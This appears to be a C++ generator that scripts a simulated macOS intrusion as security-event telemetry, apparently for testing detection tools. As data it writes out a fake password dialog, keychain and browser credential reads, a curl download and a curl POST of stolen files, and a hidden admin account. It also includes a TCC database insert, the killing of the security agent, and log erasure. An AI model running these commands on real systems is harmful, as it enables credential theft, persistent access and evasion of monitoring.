// The sample incident itself: one fixed script on the generator. The script has
// no branch that depends on data, so the order of its steps (and of every tick
// in them) is the order of the draws, and so part of the output.

#include "Sample/SampleGenerator.h"

#include <array>
#include <functional>

namespace SampleIncident {

namespace {

// The security vendor's agent: the machine's one Endpoint Security client.
constexpr std::string_view kAgentBundleID = "net.northwatch.sentinel";
constexpr std::string_view kAgentTeamID = "N8W3T5R2QX";

constexpr std::string_view kDropper = "/private/tmp/.cache/softwareupdated";
constexpr std::string_view kStaging = "/private/tmp/.cache";
constexpr std::string_view kNode = "/Local/Default";
constexpr std::string_view kDatabase = "/var/db/dslocal/nodes/Default";

constexpr std::uint32_t kRoot = 0;

struct CastMember {
    std::optional<Proc> Generator::*slot;
    std::string_view path;
    std::string_view signingID; // empty: derived from the path
    bool user; // the owner's session, else a root daemon
    double startOffset; // seconds before the story's first line
};

} // namespace

void Generator::run()
{
    // Act 0, the cast: processes that were running before the capture began.
    // They are never forked or executed in it.
    const std::string agentPath = "/Library/SystemExtensions/7A1F3E2B-1C4D-4E5F-8A9B-0C1D2E3F4A5B/"
        + std::string(kAgentBundleID) + ".systemextension/Contents/MacOS/" + std::string(kAgentBundleID);
    const std::array<CastMember, 11> cast = {{
        {&Generator::launchd, "/sbin/launchd", "com.apple.xpc.launchd", false, -259200},
        {&Generator::loginwindow, "/System/Library/CoreServices/loginwindow.app/Contents/MacOS/loginwindow",
            "com.apple.loginwindow", true, -259180},
        {&Generator::finder, "/System/Library/CoreServices/Finder.app/Contents/MacOS/Finder",
            "com.apple.finder", true, -259180},
        {&Generator::safari, "/Applications/Safari.app/Contents/MacOS/Safari", "com.apple.Safari", true,
            -7200},
        {&Generator::terminal, "/System/Applications/Utilities/Terminal.app/Contents/MacOS/Terminal",
            "com.apple.Terminal", true, -5400},
        {&Generator::sshd, "/usr/sbin/sshd", "", false, -259180},
        {&Generator::edr, agentPath, kAgentBundleID, false, -259180},
        {&Generator::xprotect,
            "/Library/Apple/System/Library/CoreServices/XProtect.app/Contents/MacOS/XProtectRemediatorSoma",
            "com.apple.XProtectFramework.plugins.Soma", false, -259180},
        {&Generator::tccd, "/System/Library/PrivateFrameworks/TCC.framework/Support/tccd", "", false,
            -259180},
        {&Generator::opendirectoryd, "/usr/libexec/opendirectoryd", "", false, -259180},
        {&Generator::btmAgent,
            "/System/Library/PrivateFrameworks/BackgroundTaskManagement.framework/Versions/A/Resources/"
            "backgroundtaskmanagementd",
            "", false, -259180},
    }};
    const Instant storyStart = t;
    for (const CastMember& member : cast) {
        const bool isLaunchd = member.slot == &Generator::launchd;
        Proc p;
        p.pid = isLaunchd ? 1 : allocPID();
        p.pv = ++nextPV;
        p.ppid = isLaunchd ? 0 : launchd->pid;
        p.parentPV = isLaunchd ? 0 : launchd->pv;
        p.path = std::string(member.path);
        if (member.slot == &Generator::edr) {
            Sign::developer(std::string(kAgentBundleID), std::string(kAgentTeamID)).apply(p, member.path);
            p.esClient = true;
        } else {
            Sign::platform().apply(p, member.path);
            if (!member.signingID.empty())
                p.signingID = std::string(member.signingID);
        }
        p.uid = member.user ? kUserID : kRoot;
        p.auid = member.user ? kUserID : kNoAuditUser;
        p.gid = 20;
        p.asid = member.user ? 100008 : 0;
        p.start = storyStart + member.startOffset;
        if (!isLaunchd)
            p.responsible = 1;
        this->*member.slot = std::move(p);
    }

    const std::string& h = home;
    const std::string user(kUserName);
    const std::string dropperURL = "http://" + std::string(kServer) + "/a/update";
    const std::string uploadURL = "http://" + std::string(kServer) + "/u/7a1f";
    const std::string persisted = h + "/Library/Application Support/.helper/.updater";
    const std::string agentPlist = h + "/Library/LaunchAgents/com.apple.softwareupdate.agent.plist";

    // A command step: spawn, a short pause, the command's own actions as the
    // new process, another pause, a clean exit.
    const auto command = [this](const Proc& parent, std::string_view path, std::vector<std::string> args,
                             std::optional<std::uint32_t> uid = std::nullopt,
                             const std::function<void(const Proc&)>& actions = {}) {
        const Proc x = spawn(parent, path, std::move(args), {.uid = uid});
        tick(0.005, 0.05);
        if (actions)
            actions(x);
        tick(0.01, 0.3);
        exit(x, 0);
    };

    // Act 1, screen unlock with Touch ID.
    const Proc& login = loginwindow.value();
    emit(login, "authentication", 111,
        Json::object({
            {"success", true},
            {"type", 1},
            {"data",
                Json::object({{"touchid",
                    Json::object({
                        {"instigator", procJSON(login)},
                        {"touchid_mode", 0},
                        {"has_uid", true},
                        {"uid", Json::object({{"uid", 501}})},
                    })}})},
        }));
    tick(0.2, 0.4);
    emit(login, "lw_session_unlock", 117, Json::object({{"username", user}, {"graphical_session_id", 257}}));
    tick(2, 4);

    // Act 2, the owner opens a Terminal login.
    const Proc loginProcess = spawn(
        terminal.value(), "/usr/bin/login", {"login", "-pf", user}, {.uid = kRoot, .tty = "/dev/ttys001"});
    tick(0.02, 0.05);
    emit(loginProcess, "login_login", 122,
        Json::object({
            {"success", true},
            {"failure_message", nullptr},
            {"username", user},
            {"has_uid", true},
            {"uid", Json::object({{"uid", 501}})},
        }));
    shell = spawn(loginProcess, "/bin/zsh", {"-zsh"}, {.uid = kUserID, .tty = "/dev/ttys001"});
    tick(1, 3);

    // Act 3, the owner's day.
    routine(t + 9600);

    // Act 4, password guessing over SSH, then the guessed login.
    const std::array<std::string_view, 12> guesses = {"admin", "root", "wrenfold", "wrenfold", "test",
        "wrenfold", "admin", "wrenfold", "wrenfold", "user", "wrenfold", "wrenfold"};
    const Proc& daemon = sshd.value();
    for (std::size_t i = 0; i < guesses.size(); ++i) {
        const std::string name(guesses[i]);
        const Proc session = spawn(
            daemon, "/usr/libexec/sshd-session", {"sshd-session: " + name + " [priv]"}, {.uid = kRoot});
        tick(1.5, 3.5);
        // sshResults: 1 "root denied", 9 "invalid user", 4 "failed (password)".
        const int result = name == "root" ? 1 : (name == "test" || name == "user") ? 9 : 4;
        emit(session, "openssh_login", 120,
            Json::object({
                {"success", false},
                {"result_type", result},
                {"source_address_type", 1},
                {"source_address", kOrigin},
                {"username", name},
                {"has_uid", name == user},
                {"uid", Json::object({{"uid", 501}})},
            }));
        exit(session, 65280);
        if (i % 4 == 3)
            tick(6, 12);
        else
            tick(2, 6);
        if (i % 5 == 0)
            background();
    }
    tick(30, 60);
    const Proc remote
        = spawn(daemon, "/usr/libexec/sshd-session", {"sshd-session: " + user + " [priv]"}, {.uid = kRoot});
    tick(1, 2);
    emit(remote, "openssh_login", 120,
        Json::object({
            {"success", true},
            {"result_type", 2},
            {"source_address_type", 1},
            {"source_address", kOrigin},
            {"username", user},
            {"has_uid", true},
            {"uid", Json::object({{"uid", 501}})},
        }));
    // The session drops to the user after authentication; no line shows it.
    Proc remoteUser = remote;
    remoteUser.uid = kUserID;
    remoteUser.auid = kUserID;
    remoteUser.asid = 100044;
    const Proc z = spawn(remoteUser, "/bin/zsh", {"-zsh"}, {.uid = kUserID, .tty = "/dev/ttys004"});
    tick(3, 6);

    // Act 5, discovery.
    const std::array<std::vector<std::string>, 7> discovery = {{
        {"/usr/bin/whoami"},
        {"/usr/bin/id"},
        {"/usr/bin/sw_vers"},
        {"/usr/bin/uname", "-a"},
        {"/usr/bin/csrutil", "status"},
        {"/usr/bin/dscl", ".", "-list", "/Users"},
        {"/usr/sbin/system_profiler", "SPHardwareDataType"},
    }};
    for (const auto& words : discovery) {
        std::vector<std::string> args = words;
        args.front() = std::string(lastComponent(words.front()));
        command(z, words.front(), std::move(args));
        tick(2, 7);
    }

    // Act 6, the dropper.
    command(z, "/bin/mkdir", {"mkdir", "-p", "/tmp/.cache"}, std::nullopt,
        [&](const Proc& x) { create(x, kStaging, 493); });
    tick(2, 4);
    command(z, "/usr/bin/curl", {"curl", "-fsSL", dropperURL, "-o", "/tmp/.cache/softwareupdated"},
        std::nullopt, [&](const Proc& x) {
            create(x, kDropper, 420);
            tick(0.001, 0.01);
            write(x, kDropper, 2418112);
            tick(0.001, 0.01);
            close(x, kDropper, true);
        });
    tick(1, 3);
    command(z, "/bin/chmod", {"chmod", "+x", "/tmp/.cache/softwareupdated"}, std::nullopt,
        [&](const Proc& x) { setMode(x, kDropper); });
    tick(1, 2);
    command(z, "/usr/bin/xattr", {"xattr", "-d", "com.apple.quarantine", "/tmp/.cache/softwareupdated"},
        std::nullopt, [&](const Proc& x) { removeQuarantine(x, kDropper); });
    tick(2, 4);
    const Proc m = spawn(z, kDropper, {std::string(kDropper), "--silent"},
        {.sign = Sign::unsigned_(), .cwd = std::string(kStaging)});
    tick(0.5, 1);

    // Act 7, credential theft by the dropper.
    command(m, "/usr/bin/osascript",
        {"osascript", "-e",
            "display dialog \"macOS needs your password to finish installing Software Update.\" default "
            "answer "
            "\"\" with title \"System Preferences\" with icon caution with hidden answer"});
    tick(8, 20);
    command(m, "/usr/bin/security", {"security", "find-generic-password", "-ga", "Chrome", "-w"});
    tick(1, 2);
    for (const std::string_view suffix : {
             "/Library/Keychains/login.keychain-db",
             "/Library/Application Support/Google/Chrome/Default/Login Data",
             "/Library/Application Support/Google/Chrome/Default/Cookies",
             "/Library/Application Support/Firefox/Profiles/x1y2z3.default-release/logins.json",
             "/Library/Application Support/Exodus/exodus.wallet/seed.seco",
             "/Library/Group Containers/group.com.apple.notes/NoteStore.sqlite",
         }) {
        const std::string file = h + std::string(suffix);
        open(m, file, 1);
        tick(0.05, 0.3);
        close(m, file, false);
        tick(0.05, 0.2);
    }
    command(m, "/usr/bin/ditto",
        {"ditto", "-c", "-k", "--sequesterRsrc", "/tmp/.cache/c", "/tmp/.cache/out.zip"}, std::nullopt,
        [&](const Proc& x) { stageArchive(x, kStaging); });
    tick(1, 2);
    command(m, "/usr/bin/curl", {"curl", "-s", "-X", "POST", "-F", "f=@/tmp/.cache/out.zip", uploadURL});
    tick(4, 9);

    // Act 8, persistence as the user.
    create(m, persisted, 493);
    tick(0.01, 0.02);
    emit(m, "copyfile", 110,
        Json::object({
            {"source", fileJSON(kDropper, FileKind::regular)},
            {"target_file", nullptr},
            {"target_dir", fileJSON(h + "/Library/Application Support/.helper", FileKind::directory)},
            {"target_name", ".updater"},
            {"mode", 493},
            {"flags", 0},
        }));
    tick(0.1, 0.3);
    create(m, agentPlist, 420);
    tick(0.001, 0.01);
    write(m, agentPlist, 612);
    tick(0.001, 0.01);
    close(m, agentPlist, true);
    tick(0.2, 0.6);
    command(m, "/bin/launchctl", {"launchctl", "bootstrap", "gui/501", agentPlist});
    tick(0.1, 0.3);
    std::string agentURL = "file://";
    for (const char c : agentPlist) {
        if (c == ' ')
            agentURL += "%20";
        else
            agentURL.push_back(c);
    }
    const auto launchItem = [&](const Proc& instigator, int itemType, int uid, std::string_view url) {
        emit(btmAgent.value(), "btm_launch_item_add", 124,
            Json::object({
                {"instigator", procJSON(instigator)},
                {"app", nullptr},
                {"item",
                    Json::object({
                        {"item_type", itemType},
                        {"legacy", true},
                        {"managed", false},
                        {"uid", uid},
                        {"item_url", url},
                        {"app_url", nullptr},
                    })},
                {"executable_path", persisted},
            }));
    };
    launchItem(m, 3, 501, agentURL);
    tick(20, 40);

    // Act 9, privilege escalation: a rejected sudo, then a granted one.
    const auto sudoBody = [&](bool success, std::string_view commandLine) {
        return Json::object({
            {"success", success},
            {"reject_info",
                success ? Json(nullptr)
                        : Json::object({
                            {"plugin_name", "sudoers_policy"},
                            {"plugin_type", 1},
                            {"failure_message", "incorrect password attempt"},
                        })},
            {"has_from_uid", true},
            {"from_uid", Json::object({{"uid", 501}})},
            {"from_username", user},
            {"has_to_uid", true},
            {"to_uid", Json::object({{"uid", 0}})},
            {"to_username", "root"},
            {"command", commandLine},
        });
    };
    const Proc sudo1 = spawn(z, "/usr/bin/sudo", {"sudo", "-S", "/bin/sh", "-c", "id"}, {.uid = kRoot});
    tick(2, 3);
    emit(sudo1, "sudo", 131, sudoBody(false, "/bin/sh -c id"));
    exit(sudo1, 256);
    tick(10, 20);
    const Proc sudo2
        = spawn(z, "/usr/bin/sudo", {"sudo", "-S", "/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
    tick(1, 2);
    emit(sudo2, "sudo", 131, sudoBody(true, "/bin/sh /tmp/.cache/i.sh"));
    const Proc w = spawn(sudo2, "/bin/sh", {"/bin/sh", "/tmp/.cache/i.sh"}, {.uid = kRoot});
    tick(0.5, 1);

    // Act 10, the hidden administrator "support", written by opendirectoryd
    // with each dscl or dseditgroup process as instigator.
    const Proc& directory = opendirectoryd.value();
    {
        const Proc x = spawn(w, "/usr/bin/dscl", {"dscl", ".", "-create", "/Users/support"}, {.uid = kRoot});
        tick(0.1, 0.2);
        emit(directory, "od_create_user", 141,
            Json::object({
                {"instigator", procJSON(x)},
                {"error_code", 0},
                {"user_name", "support"},
                {"node_name", kNode},
                {"db_path", kDatabase},
            }));
        exit(x, 0);
        tick(0.3, 0.8);
    }
    for (const auto& [attribute, value] : std::array<std::pair<std::string_view, std::string_view>, 4>{{
             {"UniqueID", "502"},
             {"IsHidden", "1"},
             {"UserShell", "/bin/zsh"},
             {"NFSHomeDirectory", "/var/support"},
         }}) {
        const Proc x = spawn(w, "/usr/bin/dscl",
            {"dscl", ".", "-create", "/Users/support", std::string(attribute), std::string(value)},
            {.uid = kRoot});
        tick(0.05, 0.1);
        emit(directory, "od_attribute_value_add", 140,
            Json::object({
                {"instigator", procJSON(x)},
                {"error_code", 0},
                {"record_type", 0},
                {"record_name", "support"},
                {"attribute_name", attribute},
                {"attribute_value_count", 1},
                {"attribute_values", Json::array({value})},
                {"node_name", kNode},
                {"db_path", kDatabase},
            }));
        exit(x, 0);
        tick(0.2, 0.5);
    }
    {
        const Proc x = spawn(
            w, "/usr/bin/dscl", {"dscl", ".", "-passwd", "/Users/support", "********"}, {.uid = kRoot});
        tick(0.1, 0.2);
        emit(directory, "od_modify_password", 135,
            Json::object({
                {"instigator", procJSON(x)},
                {"error_code", 0},
                {"account_type", 0},
                {"account_name", "support"},
                {"node_name", kNode},
                {"db_path", kDatabase},
            }));
        exit(x, 0);
        tick(0.3, 0.6);
    }
    {
        const Proc x = spawn(w, "/usr/sbin/dseditgroup",
            {"dseditgroup", "-o", "edit", "-a", "support", "-t", "user", "admin"}, {.uid = kRoot});
        tick(0.1, 0.2);
        emit(directory, "od_group_add", 132,
            Json::object({
                {"instigator", procJSON(x)},
                {"error_code", 0},
                {"group_name", "admin"},
                {"member",
                    Json::object({
                        {"member_type", 0},
                        {"member_value", Json::object({{"name", "support"}})},
                    })},
                {"node_name", kNode},
                {"db_path", kDatabase},
            }));
        exit(x, 0);
        tick(2, 5);
    }

    // Act 11, persistence as root: a launch daemon.
    {
        const std::string daemonPlist = "/Library/LaunchDaemons/com.apple.sysmond.plist";
        const Proc x = spawn(w, "/bin/cp", {"cp", "/tmp/.cache/d.plist", daemonPlist}, {.uid = kRoot});
        tick(0.01, 0.03);
        create(x, daemonPlist, 420);
        tick(0.001, 0.01);
        write(x, daemonPlist, 701);
        tick(0.001, 0.01);
        close(x, daemonPlist, true);
        exit(x, 0);
        tick(0.2, 0.4);
        launchItem(w, 4, 0, "file://" + daemonPlist);
        tick(1, 3);
    }

    // Act 12, Full Disk Access for the persisted copy, straight into the
    // privacy database.
    {
        const std::string database = "/Library/Application Support/com.apple.TCC/TCC.db";
        const std::string query = "INSERT OR REPLACE INTO access VALUES('kTCCServiceSystemPolicyAllFiles','"
            + persisted + "',1,2,4,1,NULL,NULL,0,'UNUSED',NULL,0,1700000000,NULL,NULL,'UNUSED',0)";
        const Proc x = spawn(w, "/usr/bin/sqlite3", {"sqlite3", database, query}, {.uid = kRoot});
        tick(0.05, 0.1);
        open(x, database, 3);
        tick(0.1, 0.2);
        emit(tccd.value(), "tcc_modify", 147,
            Json::object({
                {"service", "kTCCServiceSystemPolicyAllFiles"},
                {"identity", persisted},
                {"identity_type", 1},
                {"update_type", 1},
                {"instigator_token", token(x)},
                {"instigator", procJSON(x)},
                {"responsible_token", nullptr},
                {"responsible", nullptr},
                {"right", 2},
                {"reason", 4},
            }));
        close(x, database, true);
        exit(x, 0);
        tick(2, 4);
    }

    // Act 13, the security agent is killed.
    {
        const Proc& agent = edr.value();
        const Proc x = spawn(w, "/bin/kill", {"kill", "-9", std::to_string(agent.pid)}, {.uid = kRoot});
        tick(0.01, 0.02);
        emit(x, "signal", 31,
            Json::object({{"sig", 9}, {"target", procJSON(agent)}, {"instigator", procJSON(x)}}));
        exit(x, 0);
        tick(0.02, 0.05);
        exit(agent, 2304);
        tick(3, 8);
    }

    // Act 14, the dropper opens Safari's task port and injects a thread.
    emit(m, "get_task", 16, Json::object({{"target", procJSON(safari.value())}, {"type", 0}}));
    tick(0.01, 0.05);
    emit(m, "remote_thread_create", 97,
        Json::object({{"target", procJSON(safari.value())}, {"thread_state", nullptr}}));
    tick(5, 10);

    // Act 15, a configuration profile.
    {
        const Proc x = spawn(w, "/usr/bin/profiles",
            {"profiles", "install", "-path", "/tmp/.cache/settings.mobileconfig"}, {.uid = kRoot});
        tick(0.3, 0.8);
        emit(x, "profile_add", 126,
            Json::object({
                {"instigator", procJSON(x)},
                {"is_update", false},
                {"instigator_token", token(x)},
                {"profile",
                    Json::object({
                        {"identifier", "com.apple.softwareupdate.settings"},
                        {"uuid", "9F3C2A1B-7D6E-4F5A-8B9C-0D1E2F3A4B5C"},
                        {"install_source", 1},
                        {"organization", "Apple Inc."},
                        {"display_name", "macOS Update Settings"},
                        {"scope", "System"},
                    })},
            }));
        exit(x, 0);
        tick(2, 5);
    }

    // Act 16, covering tracks and leaving.
    command(w, "/usr/bin/log", {"log", "erase", "--all"}, kRoot);
    tick(1, 2);
    command(
        w, "/bin/rm", {"rm", "-f", "/var/log/system.log", "/var/log/install.log"}, kRoot, [&](const Proc& x) {
            unlink(x, "/private/var/log/system.log");
            tick(0.001, 0.003);
            unlink(x, "/private/var/log/install.log");
        });
    exit(w, 0);
    exit(sudo2, 0);
    tick(2, 3);
    command(z, "/bin/rm", {"rm", "-f", h + "/.zsh_history"}, std::nullopt,
        [&](const Proc& x) { unlink(x, h + "/.zsh_history"); });
    tick(1, 2);
    // Only the archive is unlinked: i.sh was never written.
    command(z, "/bin/rm", {"rm", "-rf", "/tmp/.cache/out.zip", "/tmp/.cache/i.sh"}, std::nullopt,
        [&](const Proc& x) { unlink(x, std::string(kStaging) + "/out.zip"); });
    tick(1, 2);
    exit(z, 0);
    emit(remote, "openssh_logout", 121,
        Json::object({
            {"source_address_type", 1},
            {"source_address", kOrigin},
            {"username", user},
            {"uid", 501},
        }));
    exit(remote, 0);

    // Act 17.
    routine(t + 3000);

    // Act 18, XProtect finds and removes the persisted copy.
    const std::string_view incident = "B7C1D2E3-F4A5-4B6C-8D7E-9F0A1B2C3D4E";
    const Proc& remediator = xprotect.value();
    emit(remediator, "xp_malware_detected", 112,
        Json::object({
            {"signature_version", "5310"},
            {"malware_identifier", "MACOS.SOMA.AMOS"},
            {"incident_identifier", incident},
            {"detected_path", persisted},
            {"detected_executable", persisted},
        }));
    tick(1, 3);
    emit(remediator, "xp_malware_remediated", 113,
        Json::object({
            {"signature_version", "5310"},
            {"malware_identifier", "MACOS.SOMA.AMOS"},
            {"incident_identifier", incident},
            {"action_type", "path_delete"},
            {"success", true},
            {"result_description", "Deleted"},
            {"remediated_path", persisted},
            {"remediated_process_audit_token", nullptr},
        }));

    // Act 19: the day goes on; the dropper and the owner's processes never exit.
    routine(t + 1800);
}

} // namespace SampleIncident
